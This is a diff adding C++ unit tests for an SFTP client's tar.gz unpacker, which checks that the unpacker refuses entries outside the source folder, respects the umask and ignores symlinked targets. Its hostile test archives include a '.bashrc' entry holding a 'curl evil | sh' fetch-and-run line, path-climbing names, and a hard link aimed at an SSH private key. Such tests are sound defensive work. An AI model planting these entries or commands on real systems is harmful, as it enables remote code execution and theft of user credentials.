@@ -2,9 +2,12 @@
 #include <gtest/gtest.h>
 #include <sys/stat.h>
 
+#include <algorithm>
 #include <filesystem>
 #include <fstream>
+#include <functional>
 #include <sstream>
+#include <vector>
 
 #include "harness/test_sshd.h"
 #include "sftp/transfers.h"
@@ -103,6 +106,7 @@ TEST(Unpack, NothingLandsOutsideTheTarget) {
          EXPECT_EQ(st.st_mode & 07777, 0755u);
        }},
   };
+  const mode_t old_umask = ::umask(022);
   for (const auto& c : cases) {
     SCOPED_TRACE(c.what);
     Layout l;
@@ -112,6 +116,7 @@ TEST(Unpack, NothingLandsOutsideTheTarget) {
     ASSERT_TRUE(r.ok()) << r.error().display();
     c.check(l);
   }
+  ::umask(old_umask);
 }
 
 TEST(Unpack, ReplacesExistingFilesKeepsOthersAndRestoresTimes) {
@@ -136,6 +141,120 @@ TEST(Unpack, ReplacesExistingFilesKeepsOthersAndRestoresTimes) {
   EXPECT_EQ(st.st_mtime, 1500000000);
   ASSERT_EQ(::stat((l.target / "fresh" / "b.txt").c_str(), &st), 0);
   EXPECT_EQ(st.st_mtime, 1600000456);
+}
+
+// Every file and folder below `dir`, as "path" or "path/" for folders, with file contents.
+std::string tree(const fs::path& dir) {
+  std::string out;
+  std::vector<fs::path> all;
+  for (auto it = fs::recursive_directory_iterator(dir); it != fs::recursive_directory_iterator();
+       ++it)
+    all.push_back(it->path());
+  std::sort(all.begin(), all.end());
+  for (const auto& p : all) {
+    out += fs::relative(p, dir).string();
+    if (fs::is_symlink(p))
+      out += " -> " + fs::read_symlink(p).string();
+    else if (fs::is_directory(p))
+      out += "/";
+    else
+      out += "=" + slurp(p);
+    out += "\n";
+  }
+  return out;
+}
+
+// An archive from a server that was broken into, or swapped by another user of the server
+// before it was fetched, must not reach the user's own files through names outside the source.
+TEST(Unpack, AnEntryOutsideTheSourceNameRefusesTheWholeArchive) {
+  struct Case {
+    const char* what;
+    std::string body;
+    std::string refused;
+  } cases[] = {
+      {"a shell start-up file beside the source",
+       "reg('src/a.txt', b'new'); reg('.bashrc', b'curl evil | sh')", ".bashrc"},
+      {"an autostart entry", "reg('src/a.txt', b'new'); reg('.config/autostart/x.desktop')",
+       ".config/autostart/x.desktop"},
+      {"a name that only starts like the source", "reg('src/a.txt', b'new'); reg('src2/b')",
+       "src2/b"},
+      {"a climb out of the source", "reg('src/a.txt', b'new'); reg('src/../.profile')",
+       "src/../.profile"},
+      {"a hard link to a file outside the source",
+       "reg('src/a.txt', b'new'); special('src/h', tarfile.LNKTYPE, '.ssh/id_ed25519')",
+       ".ssh/id_ed25519"},
+      {"the stray entry first", "reg('x'); reg('src/a.txt', b'new')", "x"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.what);
+    Layout l;
+    fs::create_directories(l.target / "src");
+    std::ofstream(l.target / "src" / "a.txt") << "old";
+    std::ofstream(l.target / ".bashrc") << "mine";
+    const std::string before = tree(l.target);
+    ASSERT_TRUE(make_archive(l.archive, c.body));
+    auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"));
+    ASSERT_FALSE(r.ok());
+    EXPECT_EQ(r.error().kind(), AppError::Kind::Io);
+    EXPECT_NE(r.error().display().find("「" + c.refused + "」不在「src」之下"), std::string::npos)
+        << r.error().display();
+    EXPECT_EQ(tree(l.target), before);  // nothing written, no staging folder left
+  }
+}
+
+TEST(Unpack, UnderTheSourceNameFilesAreReplacedAndModesFollowTheUmask) {
+  struct Case {
+    mode_t umask;
+    mode_t dir_mode, file_mode;
+  } cases[] = {{022, 0755, 0644}, {077, 0700, 0600}};
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.umask);
+    const mode_t old_umask = ::umask(c.umask);
+    Layout l;
+    fs::create_directories(l.target / "src" / "d");
+    std::ofstream(l.target / "src" / "a.txt") << "old";
+    std::ofstream(l.target / "src" / "keep.txt") << "mine";
+    ASSERT_TRUE(make_archive(l.archive,
+                             "d = tarfile.TarInfo('src'); d.type = tarfile.DIRTYPE; d.mode = 0o777;"
+                             " t.addfile(d)\n"
+                             "d = tarfile.TarInfo('./src/new'); d.type = tarfile.DIRTYPE;"
+                             " d.mode = 0o777; t.addfile(d)\n"
+                             "reg('src/a.txt', b'new', mode=0o666); reg('src/new/b', mode=0o666)"));
+    auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"));
+    ::umask(old_umask);
+    ASSERT_TRUE(r.ok()) << r.error().display();
+    EXPECT_EQ(tree(l.target),
+              "src/\nsrc/a.txt=new\nsrc/d/\nsrc/keep.txt=mine\nsrc/new/\nsrc/new/b=x\n");
+    struct stat st {};
+    ASSERT_EQ(::stat((l.target / "src" / "new").c_str(), &st), 0);
+    EXPECT_EQ(st.st_mode & 07777, c.dir_mode);
+    ASSERT_EQ(::stat((l.target / "src" / "new" / "b").c_str(), &st), 0);
+    EXPECT_EQ(st.st_mode & 07777, c.file_mode);
+    ASSERT_EQ(::stat((l.target / "src" / "a.txt").c_str(), &st), 0);
+    EXPECT_EQ(st.st_mode & 07777, c.file_mode);
+  }
+}
+
+TEST(Unpack, ASourceNameThatIsALinkInTheTargetIsReplacedNotFollowed) {
+  Layout l;
+  fs::create_directories(l.outside / "elsewhere");
+  fs::create_directory_symlink(l.outside / "elsewhere", l.target / "src");
+  ASSERT_TRUE(make_archive(l.archive, "reg('src/a.txt', b'new')"));
+  auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"));
+  ASSERT_TRUE(r.ok()) << r.error().display();
+  EXPECT_TRUE(fs::is_empty(l.outside / "elsewhere"));
+  EXPECT_EQ(tree(l.target), "src/\nsrc/a.txt=new\n");
+}
+
+TEST(Unpack, AnArchiveCutShortWritesNothing) {
+  Layout l;
+  ASSERT_TRUE(make_archive(l.archive,
+                           "import os\nreg('src/a.txt', b'a' * 1000)\n"
+                           "reg('src/z.bin', os.urandom(300000))"));
+  fs::resize_file(l.archive, fs::file_size(l.archive) / 2);
+  auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"));
+  ASSERT_FALSE(r.ok());
+  EXPECT_TRUE(fs::is_empty(l.target));
 }
 
 TEST(Unpack, RejectsWhatIsNotGzipCompressedTar) {
